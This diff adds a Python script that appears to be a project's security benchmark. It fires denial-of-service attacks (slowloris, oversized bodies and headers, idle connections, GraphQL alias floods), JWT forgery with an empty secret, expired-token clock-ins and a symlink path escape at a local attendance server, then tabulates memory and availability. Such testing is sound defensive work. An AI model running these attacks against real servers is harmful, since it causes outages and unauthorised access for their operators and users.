@@ -1,0 +1,629 @@
+#!/usr/bin/env python3
+"""Replays a set of hostile requests against a running server and prints one table row per attack:
+the answer, the server's resident memory (before, peak while the attack ran, after) and whether a
+normal request was still answered afterwards.
+
+  bench/attack/attack.py --port 8080 --pid PID [--photo-folder DIR] [--config FILE]
+                         [--server-log FILE] [--quick] [--only NAME,...]
+
+--photo-folder is the folder behind /img/clockin/ (clockInFolder); --config is the server's own
+config.yaml: the attacks on the token settings change it for a moment and put it back; --server-log
+is the server's standard error, where a refused bearer token leaves a line. Attacks that need a
+parameter that is not given are reported as skipped. Some attacks write: a login updates the demo
+staff member's token and an accepted clock-in inserts an attendance row. Run it against a
+throwaway setup such as `make run`, never against real data.
+
+Python 3 standard library only."""
+
+import argparse
+import asyncio
+import base64
+import hashlib
+import hmac
+import http.client
+import json
+import os
+import re
+import resource
+import shutil
+import socket
+import sys
+import tempfile
+import threading
+import time
+
+MIB = 1 << 20
+
+
+# --- measuring ---------------------------------------------------------------------------------
+
+def rss_mib(pid):
+    if not pid:
+        return None
+    try:
+        with open(f"/proc/{pid}/status") as f:
+            for line in f:
+                if line.startswith("VmRSS:"):
+                    return int(line.split()[1]) / 1024
+    except OSError:
+        return None
+    return None
+
+
+class Sampler:
+    """Samples the server's resident memory every 50 ms while an attack runs."""
+
+    def __init__(self, pid):
+        self.pid, self.peak, self._stop = pid, rss_mib(pid), threading.Event()
+        self.before = self.peak
+        self._thread = threading.Thread(target=self._run, daemon=True)
+
+    def _run(self):
+        while not self._stop.wait(0.05):
+            now = rss_mib(self.pid)
+            if now is not None and (self.peak is None or now > self.peak):
+                self.peak = now
+
+    def __enter__(self):
+        self._thread.start()
+        return self
+
+    def __exit__(self, *exc):
+        self._stop.set()
+        self._thread.join()
+
+
+def fmt_mib(v):
+    return "-" if v is None else f"{v:.0f}"
+
+
+# --- plain requests ----------------------------------------------------------------------------
+
+class Target:
+    def __init__(self, host, port):
+        self.host, self.port = host, port
+
+    def request(self, method, path, body=None, headers=None, timeout=10):
+        """One request on a fresh connection: (status, body bytes) or (None, error text)."""
+        conn = http.client.HTTPConnection(self.host, self.port, timeout=timeout)
+        try:
+            conn.request(method, path, body=body, headers=headers or {})
+            res = conn.getresponse()
+            return res.status, res.read()
+        except (OSError, http.client.HTTPException) as e:
+            return None, f"{type(e).__name__}: {e}".encode()
+        finally:
+            conn.close()
+
+    def graphql(self, query, headers=None, timeout=10):
+        h = {"Content-Type": "application/json", **(headers or {})}
+        return self.request("POST", "/query", json.dumps({"query": query}), h, timeout)
+
+    def serving(self):
+        status, body = self.graphql("{ __typename }", timeout=10)
+        return status == 200 and b'"__typename":"Query"' in body
+
+
+def describe(status, body, limit=60):
+    if status is None:
+        return body.decode(errors="replace")[:limit]
+    text = body[:limit].decode(errors="replace").replace("\n", " ")
+    return f"{status} {text}" if text else str(status)
+
+
+def count_statuses(results):
+    counts = {}
+    for r in results:
+        counts[r] = counts.get(r, 0) + 1
+    return " ".join(f"{k}x{v}" for k, v in sorted(counts.items(), key=lambda kv: str(kv[0])))
+
+
+async def read_answer(reader, timeout):
+    """Status code of the answer on reader, 'closed' when the server closed without one, or
+    'timeout'."""
+    try:
+        line = await asyncio.wait_for(reader.readline(), timeout)
+    except asyncio.TimeoutError:
+        return "timeout"
+    except OSError:
+        return "reset"
+    m = re.match(rb"HTTP/1\.[01] (\d{3})", line)
+    return int(m.group(1)) if m else "closed"
+
+
+def head(method, path, host, extra=""):
+    return f"{method} {path} HTTP/1.1\r\nHost: {host}\r\n{extra}\r\n".encode()
+
+
+# --- tokens ------------------------------------------------------------------------------------
+
+def b64url(data):
+    return base64.urlsafe_b64encode(data).rstrip(b"=").decode()
+
+
+def sign(claims, key):
+    head_seg = b64url(b'{"alg":"HS256","typ":"JWT"}')
+    body_seg = b64url(json.dumps(claims, separators=(",", ":")).encode())
+    mac = hmac.new(key.encode(), f"{head_seg}.{body_seg}".encode(), hashlib.sha256).digest()
+    return f"{head_seg}.{body_seg}.{b64url(mac)}"
+
+
+def claims_of(token):
+    seg = token.split(".")[1]
+    return json.loads(base64.urlsafe_b64decode(seg + "=" * (-len(seg) % 4)))
+
+
+class ConfigEdit:
+    """Changes keys of the server's config.yaml for the duration of a with-block (the server
+    reloads it on change) and puts the original text back."""
+
+    def __init__(self, path, **values):
+        self.path, self.values = path, values
+
+    def _write(self, text):
+        tmp = self.path + ".attack-tmp"
+        with open(tmp, "w") as f:
+            f.write(text)
+        os.replace(tmp, self.path)
+        time.sleep(1.5)  # the reload
+
+    def __enter__(self):
+        with open(self.path) as f:
+            self.original = f.read()
+        text = self.original
+        for key, value in self.values.items():
+            line = f"{key}: {value}"
+            text, n = re.subn(rf"(?m)^{re.escape(key)}:.*$", line, text)
+            if n == 0:
+                text += ("" if text.endswith("\n") else "\n") + line + "\n"
+        self._write(text)
+        return self
+
+    def __exit__(self, *exc):
+        self._write(self.original)
+
+
+def login(t, args):
+    q = (f'mutation {{ loginAttendance(email: {json.dumps(args.email)}, '
+         f'id_google_sign_in: {json.dumps(args.google_id)}) {{ staff_id company_id token }} }}')
+    status, body = t.graphql(q)
+    try:
+        doc = json.loads(body)
+    except ValueError:
+        return None, describe(status, body)
+    staff = (doc.get("data") or {}).get("loginAttendance")
+    if not staff or not staff.get("token"):
+        errors = doc.get("errors") or [{}]
+        return None, f"login: {errors[0].get('message', describe(status, body))}"
+    return staff, None
+
+
+def log_size(path):
+    try:
+        return os.path.getsize(path)
+    except OSError:
+        return 0
+
+
+# --- the attacks -------------------------------------------------------------------------------
+# Each returns the answer text; the caller measures memory and asks for a normal request after.
+
+def attack_big_header(t, a):
+    status, body = t.request("GET", "/", headers={"X-Filler": "a" * 65535})
+    return describe(status, body, 30)
+
+
+def attack_huge_bearer(t, a):
+    # Three well-formed segments, about 1 MB: the verifier decodes and parses all of it.
+    payload = b64url(json.dumps({"M_StaffEmail": "x" * 700_000, "M_StaffIDGoogleSignIn": "y", "exp": 1}).encode())
+    token = b64url(b'{"alg":"HS256","typ":"JWT"}') + "." + payload + "." + "A" * 43
+    results, started = [], time.monotonic()
+    for _ in range(5 if a.quick else 20):
+        status, _ = t.graphql("{ __typename }", headers={"Authorization": "Bearer " + token})
+        results.append(status or "no answer")
+    return f"{len(token) // 1000} kB: {count_statuses(results)} in {time.monotonic() - started:.1f}s"
+
+
+async def send_all(host, port, requests, concurrency, timeout=120):
+    """Sends raw requests on `concurrency` keep-alive connections; returns their answer statuses."""
+    queue = list(enumerate(requests))
+    results = [None] * len(requests)
+
+    async def worker():
+        reader = writer = None
+        while queue:
+            i, raw = queue.pop()
+            try:
+                if writer is None:
+                    reader, writer = await asyncio.open_connection(host, port)
+                writer.write(raw)
+                await writer.drain()
+                status = await read_answer(reader, timeout)
+                length = 0
+                while True:
+                    line = await asyncio.wait_for(reader.readline(), timeout)
+                    if line in (b"\r\n", b""):
+                        break
+                    if line.lower().startswith(b"content-length:"):
+                        length = int(line.split(b":")[1])
+                await asyncio.wait_for(reader.readexactly(length), timeout)
+                results[i] = status
+            except (OSError, asyncio.IncompleteReadError, asyncio.TimeoutError) as e:
+                results[i] = type(e).__name__
+                if writer:
+                    writer.close()
+                reader = writer = None
+        if writer:
+            writer.close()
+
+    await asyncio.gather(*(worker() for _ in range(concurrency)))
+    return results
+
+
+def attack_query_cache(t, a):
+    n = a.cache_queries
+    pad = "x" * (10 * MIB)
+
+    def raw(i):
+        body = json.dumps({"query": f"{{ __typename }} # {i} {pad}"}).encode()
+        return head("POST", "/query", t.host, f"Content-Type: application/json\r\nContent-Length: {len(body)}\r\n") + body
+
+    started = time.monotonic()
+    results = asyncio.run(send_all(t.host, t.port, [raw(i) for i in range(n)], 4))
+    return f"{n} x 10 MB: {count_statuses(results)} in {time.monotonic() - started:.0f}s"
+
+
+async def big_body(host, port, total, send, hold, timeout):
+    """POSTs a JSON body of `total` bytes, sending only `send` of them; then waits for the answer
+    (at most hold+timeout seconds). Returns the answer status."""
+    prefix = b'{"query":"{ __typename }","pad":"'
+    suffix = b'"}'
+    try:
+        reader, writer = await asyncio.open_connection(host, port)
+    except OSError as e:
+        return type(e).__name__
+    try:
+        writer.write(head("POST", "/query", host, f"Content-Type: application/json\r\nContent-Length: {total}\r\n"))
+        writer.write(prefix)
+        sent, chunk = len(prefix), b"a" * MIB
+        answer = asyncio.ensure_future(read_answer(reader, hold + timeout))
+        while sent < send and not answer.done():
+            n = min(len(chunk), send - sent, total - len(suffix) - sent)
+            if n <= 0:
+                break
+            writer.write(chunk[:n])
+            await writer.drain()
+            sent += n
+        if send >= total and not answer.done():
+            writer.write(suffix)
+            await writer.drain()
+        return await answer
+    except OSError as e:
+        return type(e).__name__
+    finally:
+        writer.close()
+
+
+def attack_big_bodies(t, a):
+    n = 10 if a.quick else 50
+    total = 60 * MIB
+
+    async def run():
+        return await asyncio.gather(*(big_body(t.host, t.port, total, total, 0, 120) for _ in range(n)))
+
+    return f"{n} x 60 MiB: {count_statuses(asyncio.run(run()))}"
+
+
+def attack_stalled_bodies(t, a):
+    n, hold = 10, a.hold
+
+    async def run():
+        tasks = [asyncio.ensure_future(big_body(t.host, t.port, 60 * MIB, 50 * MIB, hold, 0)) for _ in range(n)]
+        await asyncio.sleep(hold)
+        serving = await asyncio.to_thread(t.serving)
+        return await asyncio.gather(*tasks), serving
+
+    results, serving = asyncio.run(run())
+    results = ["no answer" if r == "timeout" else r for r in results]
+    return f"{n} stalled {hold}s: {count_statuses(results)}; served meanwhile: {'yes' if serving else 'NO'}"
+
+
+def large_answer_query(t, target_bytes):
+    """A small query whose answer is large: the whole schema description, repeated by aliases."""
+    fragment = ("fragment S on __Schema { types { name kind description fields(includeDeprecated: true) "
+                "{ name description args { name description type { name kind ofType { name kind } } } "
+                "type { name kind ofType { name kind ofType { name kind } } } } } }")
+    status, body = t.graphql("{ a0: __schema { ...S } } " + fragment, timeout=30)
+    if status == 200 and b'"errors"' not in body:
+        n = max(1, -(-target_bytes // len(body)))
+        return " ".join(f"a{i}: __schema {{ ...S }}" for i in range(n)).join(["{ ", " } "]) + fragment
+    # Refused: fall back to many aliases of __typename.
+    n = target_bytes // len('"a0000000":"Query",')
+    return "{ " + " ".join(f"a{i}: __typename" for i in range(n)) + " }"
+
+
+def attack_unread_answers(t, a):
+    query = large_answer_query(t, 26_000_000)
+    status, body = t.graphql(query, timeout=120)
+    probe = f"answer {len(body) / 1e6:.1f} MB ({describe(status, b'', 0)}, query {len(query) // 1000} kB)"
+    if status != 200:
+        return probe + ": " + describe(status, body)
+    body = json.dumps({"query": query}).encode()
+    raw = head("POST", "/query", t.host, f"Content-Type: application/json\r\nContent-Length: {len(body)}\r\n") + body
+    socks = []
+    for _ in range(20):
+        s = socket.socket()
+        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
+        s.connect((t.host, t.port))
+        s.sendall(raw)
+        socks.append(s)
+    time.sleep(a.hold)
+    serving = t.serving()
+    for s in socks:
+        s.close()
+    return f"{probe}; 20 unread for {a.hold}s; served meanwhile: {'yes' if serving else 'NO'}"
+
+
+def open_many(t, n):
+    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
+    want = min(hard, n + 100)
+    if soft < want:
+        resource.setrlimit(resource.RLIMIT_NOFILE, (want, hard))
+    socks = []
+    for _ in range(min(n, want - 100)):
+        try:
+            socks.append(socket.create_connection((t.host, t.port), timeout=5))
+        except OSError:
+            break
+    return socks
+
+
+def still_open(socks):
+    """How many of socks the server has not closed."""
+    n = 0
+    for s in socks:
+        s.setblocking(False)
+        try:
+            if s.recv(1, socket.MSG_PEEK) == b"":
+                continue
+        except BlockingIOError:
+            pass
+        except OSError:
+            continue
+        n += 1
+    return n
+
+
+def attack_idle_connections(t, a):
+    n = 2000 if a.quick else 20000
+    socks = open_many(t, n)
+    time.sleep(a.hold)
+    serving = t.serving()
+    left = still_open(socks)
+    for s in socks:
+        s.close()
+    return f"{len(socks)} opened, {left} open after {a.hold}s; served meanwhile: {'yes' if serving else 'NO'}"
+
+
+def attack_slowloris(t, a):
+    n = 200 if a.quick else 1000
+    socks = open_many(t, n)
+    line = head("GET", "/", t.host, "X-Slow: " + "a" * 1000)
+    deadline = time.monotonic() + a.slowloris_seconds
+    sent = 0
+    while True:
+        for s in socks:
+            try:
+                s.send(line[sent:sent + 1])
+            except OSError:
+                pass
+        sent += 1
+        if time.monotonic() + 10 > deadline:
+            break
+        time.sleep(10)
+    time.sleep(max(0.0, deadline - time.monotonic()))
+    serving = t.serving()
+    left = still_open(socks)
+    for s in socks:
+        s.close()
+    return (f"{len(socks)} clients, {sent} bytes each in {a.slowloris_seconds}s: {left} still open; "
+            f"served meanwhile: {'yes' if serving else 'NO'}")
+
+
+def forged_bearer(t, a, forged):
+    """Sends a forged bearer token; the server logs a line for every token it refuses."""
+    before = log_size(a.server_log)
+    t.graphql("{ __typename }", headers={"Authorization": "Bearer " + forged})
+    time.sleep(0.3)
+    with open(a.server_log, "rb") as f:
+        f.seek(before)
+        refused = b"ParseToken" in f.read()
+    return "forged bearer " + ("refused" if refused else "ACCEPTED")
+
+
+def attack_empty_secret(t, a):
+    forged = sign({"M_StaffEmail": a.email, "M_StaffIDGoogleSignIn": a.google_id,
+                   "exp": int(time.time()) + 3600}, "")
+    if not a.config:
+        return forged_bearer(t, a, forged) if a.server_log else "skipped (needs --config or --server-log)"
+    parts = []
+    with ConfigEdit(a.config, secretkey='""'):
+        if a.server_log:
+            parts.append(forged_bearer(t, a, forged))
+        staff, err = login(t, a)
+        if not t.serving():
+            parts.append("NOT serving with the empty key")
+    if staff:
+        token = staff["token"]
+        empty = sign(claims_of(token), "") == token
+        parts.append("login " + ("ISSUED a token signed with the empty key" if empty else "issued a token"))
+    else:
+        parts.append(f"login refused ({err})")
+    return "with secretkey \"\": " + "; ".join(parts)
+
+
+def clock_in(t, staff, token):
+    q = (f'mutation {{ mutationClockInAttendance(T_TransactionM_StaffID: {json.dumps(staff["staff_id"])}, '
+         f'T_TransactionM_CompanyID: {json.dumps(staff["company_id"])}, T_TransactionCurrentLatitude: "-6.175392", '
+         f'T_TransactionCurrentLongitude: "106.827153", T_TransactionCurrentDistance: "0", '
+         f'token: {json.dumps(token)}, isSelfie: "FALSE") {{ status message }} }}')
+    status, body = t.graphql(q)
+    try:
+        doc = json.loads(body)
+    except ValueError:
+        return describe(status, body)
+    res = (doc.get("data") or {}).get("mutationClockInAttendance")
+    if res and res.get("status") == "OK":
+        return "ACCEPTED: " + str(res.get("message"))
+    errors = doc.get("errors") or [{}]
+    return "refused: " + str(errors[0].get("message", res))
+
+
+def attack_expired_clockin(t, a):
+    if not a.config:
+        return "skipped (needs --config)"
+    with ConfigEdit(a.config, tokenExpiration="-1"):
+        staff, err = login(t, a)
+    if not staff:
+        return f"no expired token ({err})"
+    exp = claims_of(staff["token"]).get("exp", 0)
+    return f"token expired {int(time.time()) - exp}s ago; clock-in {clock_in(t, staff, staff['token'])}"
+
+
+def attack_nonnumeric_expiration(t, a):
+    if not a.config:
+        return "skipped (needs --config)"
+    with ConfigEdit(a.config, tokenExpiration='"sixty"'):
+        staff, err = login(t, a)
+        serving = t.serving()
+    if not staff:
+        return f"login: {err}; serving: {'yes' if serving else 'NO'}"
+    exp = claims_of(staff["token"]).get("exp")
+    life = "no exp" if exp is None else f"lifetime {exp - int(time.time())}s"
+    return f"login issued a token, {life}"
+
+
+def attack_symlink(t, a):
+    if not a.photo_folder:
+        return "skipped (needs --photo-folder)"
+    marker = f"outside-the-photo-folder-{os.getpid()}"
+    outside = tempfile.mkdtemp(prefix="attack-outside-")
+    sub = f"attack-{os.getpid()}"
+    inside = os.path.join(a.photo_folder, sub)
+    linked_dir = os.path.join(a.photo_folder, sub + "-dir")
+    try:
+        with open(os.path.join(outside, "secret.jpg"), "w") as f:
+            f.write(marker)
+        os.makedirs(inside)
+        os.symlink(os.path.join(outside, "secret.jpg"), os.path.join(inside, "leak.jpg"))
+        os.symlink(outside, linked_dir)
+        results = []
+        for name, path in (("file link", f"/img/clockin/{sub}/leak.jpg"),
+                           ("folder link", f"/img/clockin/{sub}-dir/secret.jpg")):
+            status, body = t.request("GET", path)
+            results.append(f"{name} {'LEAKED' if marker.encode() in body else 'refused'} ({status}, {len(body)} B)")
+        return "; ".join(results)
+    finally:
+        shutil.rmtree(inside, ignore_errors=True)
+        if os.path.islink(linked_dir):
+            os.unlink(linked_dir)
+        shutil.rmtree(outside, ignore_errors=True)
+
+
+def attack_aliases(t, a):
+    n = 10000
+    field = ('queryCheckDistance(M_StaffID: "S001", M_CompanyID: "C001", CurrentLatitude: "-6.175392", '
+             'CurrentLongitude: "106.827153") { status }')
+    query = "{ " + " ".join(f"a{i}: {field}" for i in range(n)) + " }"
+    started = time.monotonic()
+    status, body = t.graphql(query, timeout=300)
+    took = time.monotonic() - started
+    ok = body.count(b'"status"')
+    return f"{n} aliases: {describe(status, b'', 0)}, {len(body) // 1000} kB, {ok} results, {took:.1f}s"
+
+
+def attack_multipart(t, a):
+    total = 40 * MIB
+    with socket.create_connection((t.host, t.port), timeout=10) as s:
+        s.sendall(head("POST", "/query", t.host,
+                       f"Content-Type: multipart/form-data; boundary=b\r\nContent-Length: {total}\r\n"))
+        s.settimeout(5)
+        try:
+            data = s.recv(200)
+        except socket.timeout:
+            return "no answer within 5s without the body (waits for 40 MiB)"
+    m = re.match(rb"HTTP/1\.[01] (\d{3})", data)
+    return f"40 MiB declared: answered {m.group(1).decode() if m else data[:30]!r} before the body"
+
+
+ATTACKS = [
+    ("big-header", "65,535-byte header value", attack_big_header),
+    ("huge-bearer", "huge Bearer header", attack_huge_bearer),
+    ("query-cache", "distinct 10 MB valid queries", attack_query_cache),
+    ("big-bodies", "concurrent 60 MiB JSON bodies", attack_big_bodies),
+    ("stalled-bodies", "stall after 50 of 60 MiB", attack_stalled_bodies),
+    ("unread-answers", "never read 26 MB answers", attack_unread_answers),
+    ("idle", "idle connections", attack_idle_connections),
+    ("slowloris", "slowloris (1 byte/10 s)", attack_slowloris),
+    ("empty-secret", "empty secretkey forging", attack_empty_secret),
+    ("expired-clockin", "expired token clock-in", attack_expired_clockin),
+    ("symlink", "symlink out of photo folder", attack_symlink),
+    ("aliases", "10,000 queryCheckDistance aliases", attack_aliases),
+    ("multipart", "multipart over 32 MiB", attack_multipart),
+    ("nonnumeric-exp", "non-numeric tokenExpiration", attack_nonnumeric_expiration),
+]
+
+
+def main():
+    p = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
+    p.add_argument("--host", default="127.0.0.1")
+    p.add_argument("--port", type=int, default=8080)
+    p.add_argument("--pid", type=int, help="the server's process id, for its resident memory")
+    p.add_argument("--photo-folder", help="the folder behind /img/clockin/ (clockInFolder)")
+    p.add_argument("--config", help="the server's config.yaml (changed for a moment, then restored)")
+    p.add_argument("--server-log", help="the server's standard error, to see refused tokens")
+    p.add_argument("--email", default="budi.santoso@example.com", help="a staff member who can log in")
+    p.add_argument("--google-id", default="104593812345678901234")
+    p.add_argument("--quick", action="store_true", help="fewer clients and shorter holds")
+    p.add_argument("--hold", type=int, help="seconds to hold stalled, unread and idle clients")
+    p.add_argument("--cache-queries", type=int, help="how many distinct 10 MB queries (300; quick 30)")
+    p.add_argument("--slowloris-seconds", type=int, help="how long the slowloris clients drip")
+    p.add_argument("--only", help="comma-separated attack names: " + ",".join(n for n, _, _ in ATTACKS))
+    a = p.parse_args()
+    a.hold = a.hold if a.hold is not None else (3 if a.quick else 15)
+    a.slowloris_seconds = a.slowloris_seconds if a.slowloris_seconds is not None else (12 if a.quick else 35)
+    a.cache_queries = a.cache_queries if a.cache_queries is not None else (30 if a.quick else 300)
+    chosen = set(a.only.split(",")) if a.only else None
+    t = Target(a.host, a.port)
+    if not t.serving():
+        sys.exit(f"attack: no answer to {{ __typename }} on {a.host}:{a.port}")
+
+    rows = []
+    for name, title, fn in ATTACKS:
+        if chosen and name not in chosen:
+            continue
+        print(f"... {name}", file=sys.stderr, flush=True)
+        with Sampler(a.pid) as mem:
+            try:
+                answer = fn(t, a)
+            except Exception as e:  # a broken attack is a row, not the end of the run
+                answer = f"attack failed: {type(e).__name__}: {e}"
+        serving = t.serving()
+        after = rss_mib(a.pid)
+        rows.append((title, answer, f"{fmt_mib(mem.before)}/{fmt_mib(mem.peak)}/{fmt_mib(after)}",
+                     "yes" if serving else "NO"))
+        if not serving and rss_mib(a.pid) is None and a.pid:
+            rows.append(("(server)", "process is gone; later attacks not run", "-", "NO"))
+            break
+
+    header = ("attack", "answer", "RSS MiB before/peak/after", "still serving")
+    widths = [max(len(r[i]) for r in rows + [header]) for i in range(4)]
+    line = lambda r: " | ".join(c.ljust(w) for c, w in zip(r, widths)).rstrip()
+    print(line(header))
+    print("-+-".join("-" * w for w in widths))
+    for r in rows:
+        print(line(r))
+
+
+if __name__ == "__main__":
+    main()
